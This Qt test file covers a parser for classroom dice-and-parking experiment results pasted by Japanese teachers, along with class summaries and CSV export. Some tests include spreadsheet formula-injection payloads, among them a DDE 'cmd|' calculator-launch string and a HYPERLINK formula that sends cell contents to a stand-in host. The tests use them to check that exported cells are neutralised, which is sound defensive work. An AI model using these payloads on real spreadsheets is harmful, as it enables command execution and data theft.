// SPDX-FileCopyrightText: 2026 The parking-experiment authors
// SPDX-License-Identifier: MIT
#include "theory/class_groups.h"
#include "theory/replay.h"

#include <QTest>

using namespace theory;

Q_DECLARE_METATYPE(std::vector<int>)

class TheoryClassGroupsTest : public QObject {
    Q_OBJECT

private slots:
    // A class of three rolls, pasted as teachers do: names, full-width digits and spaces, the
    // Japanese commas, tabs, a record as one string of digits, blank lines, and lines that
    // cannot be read. Worked by hand:
    //   1,3,1  car 3 parks behind car 1 in the fixed lot (1 move); packed, car 1 is stuck only
    //          if car 3 went into its lane: 0 to 1.
    //   555    car 5 in, out, in: nothing is ever in the way.
    //   6,2,6  car 2 parks in front of car 6 in the fixed lot, which then leaves (1 move);
    //          packed, car 6 is stuck only if car 2 joined its lane: 0 to 1.
    void aSmallClass() {
        const std::string text = "1班: 1、0\n"
                                 "\uFF12班\u3000\uFF12\uFF0C\uFF11\n" // ２班　２，１
                                 "3班 1,3,1\n"
                                 "\n"
                                 "4班\t0\t0\n"
                                 "\uFF15\uFF15\uFF15\r\n" // ５５５
                                 "   \n"
                                 "6,2,6,\n"
                                 "7班 0 1\n"
                                 "8班 1\n"
                                 "9班 4 0\n"
                                 "10班 1,7,2\n"
                                 "班 固定 詰める\n"
                                 "1,2,3,4";
        const PastedGroups pasted = parseGroups(text, 3);

        const std::vector<GroupResult> expected{
            {1, "1班", 1, 0, 0, {}}, {2, "2班", 2, 1, 1, {}},     {3, "3班", 1, 0, 1, {1, 3, 1}},
            {5, "4班", 0, 0, 0, {}}, {6, "", 0, 0, 0, {5, 5, 5}}, {8, "", 1, 0, 1, {6, 2, 6}},
            {9, "7班", 0, 1, 1, {}},
        };
        QCOMPARE(pasted.groups.size(), expected.size());
        for (std::size_t i = 0; i < expected.size(); ++i)
            QVERIFY2(pasted.groups[i] == expected[i], qPrintable(QString::number(i)));

        const std::vector<std::pair<int, std::string>> errors{
            {10, "10 行目：固定するときと固定しないときの二つのどかし回数か、サイコロの目の記録を"
                 "書いてください。"},
            {11, "11 行目：どかし回数は 0 から 3 です（「4」）。"},
            {12, "12 行目：サイコロの目は 1 から 6 です（2 番目が「7」）。"},
            {13, "13 行目：「固定」のあとに数がありません。"},
            {14, "14 行目：記録の目は 3 個です（この行は 4 個）。"},
        };
        QCOMPARE(pasted.errors.size(), errors.size());
        for (std::size_t i = 0; i < errors.size(); ++i) {
            QCOMPARE(pasted.errors[i].line, errors[i].first);
            QCOMPARE(pasted.errors[i].message, errors[i].second);
        }

        // Seven groups: fixed 1+2+1+0+0+1+0 = 5; packed at least 0+1+0+0+0+0+1 = 2, at most
        // 0+1+1+0+0+1+1 = 4. Groups 1 and 2 counted more for fixed bays, 4 and 5 as many,
        // 7 fewer; the records 1,3,1 and 6,2,6 could go either way.
        const ExactResults exact = exactResults(3, 1);
        const ClassSummary summary = summarizeClass(pasted.groups, exact, LaneRule::Left);
        QCOMPARE(summary.groups, 7);
        QCOMPARE(summary.fixedMean, 5.0 / 7);
        QCOMPARE(summary.freeMeanLeast, 2.0 / 7);
        QCOMPARE(summary.freeMeanMost, 4.0 / 7);
        QCOMPARE(summary.fixedMore, 2);
        QCOMPARE(summary.equal, 2);
        QCOMPARE(summary.freeMore, 1);
        QCOMPARE(summary.undecided, 2);
        // Three rolls: fixed bays pay once with 1/3, twice with 5/108; packed, lanes filled
        // from the left, once with 5/36; fixed needs more on 35/108 of the rolls.
        QVERIFY(std::abs(summary.exactFixedMean - 46.0 / 108) < 1e-12);
        QVERIFY(std::abs(summary.exactFreeMean - 5.0 / 36) < 1e-12);
        QVERIFY(std::abs(summary.exact.fixedMore - 35.0 / 108) < 1e-12);

        QCOMPARE(csvText(groupsCsv(pasted.groups, 3)),
                 std::string("group,name,rolls,fixed,free_least,free_most,faces\n"
                             "1,1班,3,1,0,0,\n"
                             "2,2班,3,2,1,1,\n"
                             "3,3班,3,1,0,1,\"1,3,1\"\n"
                             "4,4班,3,0,0,0,\n"
                             "5,,3,0,0,0,\"5,5,5\"\n"
                             "6,,3,1,0,1,\"6,2,6\"\n"
                             "7,7班,3,0,1,1,\n"));
    }

    void anEmptyClass() {
        const PastedGroups pasted = parseGroups("\n \u3000\n\t\n", 40);
        QVERIFY(pasted.groups.empty());
        QVERIFY(pasted.errors.empty());
        const ClassSummary summary =
            summarizeClass(pasted.groups, exactResults(2, 1), LaneRule::Fewer);
        QCOMPARE(summary.groups, 0);
        QCOMPARE(summary.fixedMore + summary.equal + summary.freeMore + summary.undecided, 0);
        QVERIFY(std::abs(summary.exact.fixedMore - 1.0 / 6) < 1e-12);
    }

    // A name in a cell quoted by a sheet, or with a comma of its own, survives the CSV.
    void namesThatNeedQuoting() {
        const PastedGroups pasted = parseGroups("\"A\"組 3 2", 40);
        QCOMPARE(pasted.groups.size(), std::size_t{1});
        QCOMPARE(csvText(groupsCsv(pasted.groups, 40)),
                 std::string("group,name,rolls,fixed,free_least,free_most,faces\n"
                             "1,\"\"\"A\"\"組\",40,3,2,2,\n"));
    }

    // What teachers type, one line each, and how it reads. Records of three rolls, worked by
    // hand (odd bays form the left lane, even the right, bays 1 and 2 at the mouth):
    //   3,5,1  fixed: car 5 waits behind car 3 (1); packed: three arrivals, never a move (0).
    //   1,3,1  fixed: car 3 waits behind car 1 (1); packed: 0, or 1 if car 3 joined car 1's lane.
    void teachersLines_data() {
        QTest::addColumn<QString>("line");
        QTest::addColumn<int>("rolls");
        QTest::addColumn<QString>("name");
        QTest::addColumn<int>("fixed");
        QTest::addColumn<int>("freeLeast");
        QTest::addColumn<int>("freeMost");
        QTest::addColumn<std::vector<int>>("faces");
        QTest::addColumn<QString>("message"); // empty: read as a group
        const std::vector<int> none;
        const std::vector<int> r351{3, 5, 1};
        QTest::newRow("counts with 回 and a full-width colon")
            << "第1班：16回、7回" << 40 << "第1班" << 16 << 7 << 7 << none << "";
        QTest::newRow("counts in full-width brackets")
            << "1班（16、7）" << 40 << "1班" << 16 << 7 << 7 << none << "";
        QTest::newRow("班 as a word of its own")
            << "1 班 16 7" << 40 << "1班" << 16 << 7 << 7 << none << "";
        QTest::newRow("組 and 回 as words")
            << "2 組 16 回 7 回" << 40 << "2組" << 16 << 7 << 7 << none << "";
        QTest::newRow("a group's number and a colon")
            << "1: 16 7" << 40 << "1" << 16 << 7 << 7 << none << "";
        QTest::newRow("all full-width")
            << "\uFF11\uFF1A\uFF11\uFF16\u3000\uFF17" << 40 << "1" << 16 << 7 << 7 << none << "";
        QTest::newRow("full-width digits in counts") << "\uFF11班\u3000\uFF11\uFF16\u3000\uFF17"
                                                     << 40 << "1班" << 16 << 7 << 7 << none << "";
        QTest::newRow("a name in brackets") << "\uFF3B3班\uFF3D\u3000\uFF11\uFF16\uFF0C\uFF17" << 40
                                            << "3班" << 16 << 7 << 7 << none << "";
        QTest::newRow("a name with brackets of its own")
            << "1班（佐藤）\t16\t7" << 40 << "1班（佐藤）" << 16 << 7 << 7 << none << "";
        QTest::newRow("a name that opens with a bracket")
            << "（A）組 3 2" << 40 << "（A）組" << 3 << 2 << 2 << none << "";
        QTest::newRow("a name of two words")
            << "Team A\t9\t4" << 40 << "Team A" << 9 << 4 << 4 << none << "";
        QTest::newRow("counts alone with 回")
            << "16 回 7 回" << 40 << "" << 16 << 7 << 7 << none << "";
        QTest::newRow("a count equal to the rolls")
            << "1班 3 3" << 3 << "1班" << 3 << 3 << 3 << none << "";
        QTest::newRow("a count above the rolls") << "1班 4 3" << 3 << "" << 0 << 0 << 0 << none
                                                 << "どかし回数は 0 から 3 です（「4」）。";
        QTest::newRow("a record from a sheet, by tabs")
            << "3\t5\t1" << 3 << "" << 1 << 0 << 0 << r351 << "";
        QTest::newRow("a record by spaces") << "3 5 1" << 3 << "" << 1 << 0 << 0 << r351 << "";
        QTest::newRow("a record run together") << "351" << 3 << "" << 1 << 0 << 0 << r351 << "";
        QTest::newRow("a named record")
            << "1班: 1,3,1" << 3 << "1班" << 1 << 0 << 1 << std::vector<int>{1, 3, 1} << "";
        QTest::newRow("a bad face, counted from 1")
            << "3,5,7" << 3 << "" << 0 << 0 << 0 << none
            << "サイコロの目は 1 から 6 です（3 番目が「7」）。";
        QTest::newRow("a face missing between commas")
            << "1班 3,,5,1" << 4 << "" << 0 << 0 << 0 << none
            << "目が抜けているところがあります（コンマが続いています）。";
        // Three numbers at three rolls: a group numbered 1 with counts 2 and 3, or three faces.
        QTest::newRow("both readings fit")
            << "1 2 3" << 3 << "" << 0 << 0 << 0 << none
            << "「1 2 3」は、グループ「1」のどかし回数（固定するとき 2、固定しないとき 3）とも、"
               "サイコロの目の記録 1,2,3 "
               "とも読めます。グループの名前なら「1:」か「1班」と書いてください。";
        QTest::newRow("both readings fit, with commas")
            << "1,3,1" << 3 << "" << 0 << 0 << 0 << none
            << "「1,3,1」は、グループ「1」のどかし回数（固定するとき 3、固定しないとき 1）とも、"
               "サイコロの目の記録 1,3,1 "
               "とも読めます。グループの名前なら「1:」か「1班」と書いてください。";
        QTest::newRow("no face is 0, so a group and its counts")
            << "1 2 0" << 3 << "1" << 2 << 0 << 0 << none << "";
        QTest::newRow("three numbers at forty rolls")
            << "1 2 3" << 40 << "1" << 2 << 3 << 3 << none << "";
        QTest::newRow("one count only") << "第2班 16回" << 40 << "" << 0 << 0 << 0 << none
                                        << "固定するときと固定しないときの二つのどかし回数か、サイ"
                                           "コロの目の記録を書いてください。";
        QTest::newRow("a word after the name")
            << "5班 x" << 40 << "" << 0 << 0 << 0 << none << "「x」は数ではありません。";
        QTest::newRow("a typo in a record")
            << "3,5,x,1" << 4 << "" << 0 << 0 << 0 << none << "「x」は数ではありません。";
        QTest::newRow("a chat's greeting") << "よろしくお願いします" << 40 << "" << 0 << 0 << 0
                                           << none << "どかし回数もサイコロの目もありません。";
        QTest::newRow("an address's count overflowing int")
            << "https://x.example/companion.html#fixed=2147483648&free=1" << 40 << "" << 0 << 0 << 0
            << none << "どかし回数は 0 から 40 です（「2147483648」）。";
    }
    void teachersLines() {
        QFETCH(QString, line);
        QFETCH(int, rolls);
        QFETCH(QString, name);
        QFETCH(int, fixed);
        QFETCH(int, freeLeast);
        QFETCH(int, freeMost);
        QFETCH(std::vector<int>, faces);
        QFETCH(QString, message);
        const PastedGroups pasted = parseGroups(line.toStdString(), rolls);
        if (!message.isEmpty()) {
            QVERIFY(pasted.groups.empty());
            QCOMPARE(pasted.errors.size(), std::size_t{1});
            QCOMPARE(QString::fromStdString(pasted.errors[0].message), "1 行目：" + message);
            return;
        }
        if (!pasted.errors.empty())
            QFAIL(pasted.errors[0].message.c_str());
        QCOMPARE(pasted.groups.size(), std::size_t{1});
        const GroupResult& g = pasted.groups[0];
        QCOMPARE(QString::fromStdString(g.name), name);
        QCOMPARE(g.fixed, fixed);
        QCOMPARE(g.freeLeast, freeLeast);
        QCOMPARE(g.freeMost, freeMost);
        QCOMPARE(g.faces, faces);
    }

    // Six groups send their results, as a chat pastes them: lines composed by the experiment,
    // with and without their link, links alone, and counts typed by hand. At three rolls:
    //   1班 1,3,1  sent fixed 1, packed 1; the replay allows fixed 1, packed 0 to 1: it agrees.
    //   2班 6,2,6  car 2 parks in front of car 6, which leaves: fixed 1; packed 0 or 1; sent 0.
    //   (none) 5,5,5  nothing is ever in the way: 0 and 0.
    //   第4班  typed 2 and 1.
    //   5班 3,5,1  a link with the faces only: the replay's fixed 1, packed 0.
    //   6班 2,4,2  car 4 waits behind car 2 (fixed 1), but the group sent 2: counted as sent,
    //              and named.
    // Then three lines that cannot be read. Pooled: fixed 1+1+0+2+1+2 = 7, packed 1+0+0+1+0+1
    // = 3; fixed bays more for 2班, 第4班, 5班 and 6班, as many for 1班 and the unnamed group.
    void aClassSendsItsResults() {
        const std::string link = "https://school.example/parking/companion.html";
        const std::string text =
            "1班\u30003 回\u3000固定 1\u3000固定しない 1\u3000記録 1,3,1\u3000" + link +
            "#faces=1,3,1&rolls=3&fixed=1&free=1&group=1%E7%8F%AD\n" + link +
            "#faces=6,2,6&rolls=3&fixed=1&free=0&group=2%E7%8F%AD\n"
            "3 回\u3000固定 0\u3000固定しない 0\u3000記録 5,5,5\n"
            "第4班：2回、1回\n"
            "5班: " +
            link +
            "#faces=3,5,1\n"
            "6班\u30003 回\u3000固定 2\u3000固定しない 1\u3000記録 2,4,2\n"
            "7班\u300010 回\u3000固定 3\u3000固定しない 1\n" +
            link +
            "#faces=1,9,1\n"
            "よろしくお願いします\n";
        const PastedGroups pasted = parseGroups(text, 3);
        const std::vector<GroupResult> expected{
            {1, "1班", 1, 1, 1, {1, 3, 1}}, {2, "2班", 1, 0, 0, {6, 2, 6}},
            {3, "", 0, 0, 0, {5, 5, 5}},    {4, "第4班", 2, 1, 1, {}},
            {5, "5班", 1, 0, 0, {3, 5, 1}}, {6, "6班", 2, 1, 1, {2, 4, 2}},
        };
        QCOMPARE(pasted.groups.size(), expected.size());
        for (std::size_t i = 0; i < expected.size(); ++i)
            QVERIFY2(pasted.groups[i] == expected[i], qPrintable(QString::number(i)));
        const std::vector<std::tuple<int, std::string, bool>> errors{
            {6,
             "6 行目：記録をたどると固定するときは 1 回（送られた数は "
             "2）です。送られた数で数えています。",
             true},
            {7, "7 行目：この結果は 10 回ふったときのものです（いまは 3 回で見ています）。", false},
            {8, "8 行目：サイコロの目は 1 から 6 です（2 番目が「9」）。", false},
            {9, "9 行目：どかし回数もサイコロの目もありません。", false},
        };
        QCOMPARE(pasted.errors.size(), errors.size());
        for (std::size_t i = 0; i < errors.size(); ++i) {
            QCOMPARE(pasted.errors[i].line, std::get<0>(errors[i]));
            QCOMPARE(pasted.errors[i].message, std::get<1>(errors[i]));
            QCOMPARE(pasted.errors[i].counted, std::get<2>(errors[i]));
        }
        const ClassSummary summary =
            summarizeClass(pasted.groups, exactResults(3, 1), LaneRule::Left);
        QCOMPARE(summary.groups, 6);
        QCOMPARE(summary.fixedMean, 7.0 / 6);
        QCOMPARE(summary.freeMeanLeast, 3.0 / 6);
        QCOMPARE(summary.freeMeanMost, 3.0 / 6);
        QCOMPARE(summary.fixedMore, 4);
        QCOMPARE(summary.equal, 2);
        QCOMPARE(summary.freeMore, 0);
        QCOMPARE(summary.undecided, 0);
    }

    // A cell a spreadsheet would run as a formula is written as text, with a leading
    // apostrophe; numbers, negative ones too, stay numbers.
    void csvCells_data() {
        QTest::addColumn<QString>("cell");
        QTest::addColumn<QString>("written");
        QTest::newRow("=") << "=1+1"
                           << "'=1+1";
        QTest::newRow("+") << "+SUM(1+1)*cmd|'/Ccalc'!A0"
                           << "'+SUM(1+1)*cmd|'/Ccalc'!A0";
        QTest::newRow("-") << "-2+3"
                           << "'-2+3";
        QTest::newRow("@") << "@SUM(A1)"
                           << "'@SUM(A1)";
        QTest::newRow("a tab") << "\t=1"
                               << "'\t=1";
        QTest::newRow("a carriage return, quoted as well") << "\r=1"
                                                           << "\"'\r=1\"";
        QTest::newRow("a formula with a comma and quotes") << "=HYPERLINK(\"http\",A1)"
                                                           << "\"'=HYPERLINK(\"\"http\"\",A1)\"";
        QTest::newRow("a lone minus") << "-"
                                      << "'-";
        QTest::newRow("a difference is no number") << "-1-1"
                                                   << "'-1-1";
        QTest::newRow("a negative number") << "-3"
                                           << "-3";
        QTest::newRow("a negative fraction") << "-0.25"
                                             << "-0.25";
        QTest::newRow("a negative exponent") << "-1.5e-07"
                                             << "-1.5e-07";
        QTest::newRow("a number") << "16"
                                  << "16";
        QTest::newRow("an equals sign inside") << "1班=A"
                                               << "1班=A";
        QTest::newRow("empty") << ""
                               << "";
    }
    void csvCells() {
        QFETCH(QString, cell);
        QFETCH(QString, written);
        const Table table{{}, {"name"}, {{cell.toStdString()}}};
        QCOMPARE(QString::fromStdString(csvText(table)), "name\n" + written + "\n");
    }

    // Names pasted from a chat reach the groups' CSV as text.
    void formulaNamesInTheGroupsCsv() {
        const PastedGroups pasted =
            parseGroups("=HYPERLINK(\"http\"&CHAR(58)&\"//x.example/?\"&A1)\t16\t7\n"
                        "+SUM(1+1)*cmd|'/Ccalc'!A0 16 7\n"
                        "@A1: 3 2\n"
                        "-1班 0 0\n",
                        40);
        QCOMPARE(
            csvText(groupsCsv(pasted.groups, 40)),
            std::string("group,name,rolls,fixed,free_least,free_most,faces\n"
                        "1,\"'=HYPERLINK(\"\"http\"\"&CHAR(58)&\"\"//x.example/?\"\"&A1)\",40,16,"
                        "7,7,\n"
                        "2,'+SUM(1+1)*cmd|'/Ccalc'!A0,40,16,7,7,\n"
                        "3,'@A1,40,3,2,2,\n"
                        "4,'-1班,40,0,0,0,\n"));
    }

    void pastedFaces_data() {
        QTest::addColumn<QString>("text");
        QTest::addColumn<std::vector<int>>("faces"); // empty: refused
        QTest::addColumn<QString>("error");
        const std::vector<int> r351{3, 5, 1}, refused;
        QTest::newRow("as the record copies it") << "3,5,1" << r351 << "";
        QTest::newRow("blanks around commas") << " 6 , 2,4 \n" << std::vector<int>{6, 2, 4} << "";
        QTest::newRow("one face") << "4" << std::vector<int>{4} << "";
        QTest::newRow("two digits, run together") << "12" << std::vector<int>{1, 2} << "";
        QTest::newRow("full-width digits") << "\uFF13,\uFF15,\uFF11" << r351 << "";
        QTest::newRow("Japanese commas") << "3、5，1" << r351 << "";
        QTest::newRow("spaces") << "3 5 1" << r351 << "";
        QTest::newRow("tabs, as a sheet's row") << "3\t5\t1" << r351 << "";
        QTest::newRow("run together") << "351" << r351 << "";
        QTest::newRow("run together, full-width") << "\uFF13\uFF15\uFF11" << r351 << "";
        QTest::newRow("in brackets") << "（3、5、1）" << r351 << "";
        QTest::newRow("over two lines") << "3,5,\n1" << r351 << "";
        QTest::newRow("a trailing comma") << "1,2, " << std::vector<int>{1, 2} << "";
        QTest::newRow("a trailing 、") << "6、" << std::vector<int>{6} << "";
        QTest::newRow("a group's result line")
            << "1班\u30003 回\u3000固定 1\u3000固定しない 0\u3000記録 3,5,1" << r351 << "";
        QTest::newRow("a companion link")
            << "https://x.example/companion.html#faces=3,5,1&rolls=3" << r351 << "";
        QTest::newRow("nothing") << "" << refused << "サイコロの目がありません。";
        QTest::newRow("only a comma") << "," << refused << "サイコロの目がありません。";
        QTest::newRow("only blanks") << "  " << refused << "サイコロの目がありません。";
        QTest::newRow("a seven") << "3,7" << refused
                                 << "サイコロの目は 1 から 6 です（2 番目が「7」）。";
        QTest::newRow("a zero") << "0" << refused
                                << "サイコロの目は 1 から 6 です（1 番目が「0」）。";
        QTest::newRow("a run with a seven")
            << "127" << refused << "サイコロの目は 1 から 6 です（3 番目が「7」）。";
        QTest::newRow("a letter after a face")
            << "1,a" << refused << "サイコロの目は 1 から 6 です（2 番目が「a」）。";
        QTest::newRow("a leading comma")
            << ",3" << refused << "目が抜けているところがあります（コンマで始まっています）。";
        QTest::newRow("two commas")
            << "3,,5" << refused << "目が抜けているところがあります（コンマが続いています）。";
        QTest::newRow("two trailing commas")
            << "1,2,," << refused << "目が抜けているところがあります（コンマが続いています）。";
        QTest::newRow("a full-width seven")
            << "3,\uFF17" << refused << "サイコロの目は 1 から 6 です（2 番目が「7」）。";
        QTest::newRow("a seven in a run")
            << "3715" << refused << "サイコロの目は 1 から 6 です（2 番目が「7」）。";
        QTest::newRow("two digits among faces")
            << "35 1" << refused << "サイコロの目は 1 から 6 です（1 番目が「35」）。";
        QTest::newRow("a letter") << "3,5,x" << refused
                                  << "サイコロの目は 1 から 6 です（3 番目が「x」）。";
        QTest::newRow("a result line without a record")
            << "1班\u30003 回\u3000固定 1\u3000固定しない 0" << refused
            << "この結果にはサイコロの目の記録がありません。";
        QTest::newRow("201 faces") << QString("1").repeated(201) << refused
                                   << "サイコロの目は 200 個までです（201 個あります）。";
    }
    void pastedFaces() {
        QFETCH(QString, text);
        QFETCH(std::vector<int>, faces);
        QFETCH(QString, error);
        std::string why;
        const auto parsed = parseFaces(text.toStdString(), why);
        if (faces.empty()) {
            QVERIFY(!parsed);
            QCOMPARE(QString::fromStdString(why), error);
        } else {
            QVERIFY2(parsed, why.c_str());
            QCOMPARE(*parsed, faces);
        }
    }
};

QTEST_GUILESS_MAIN(TheoryClassGroupsTest)
#include "theory_class_groups_test.moc"
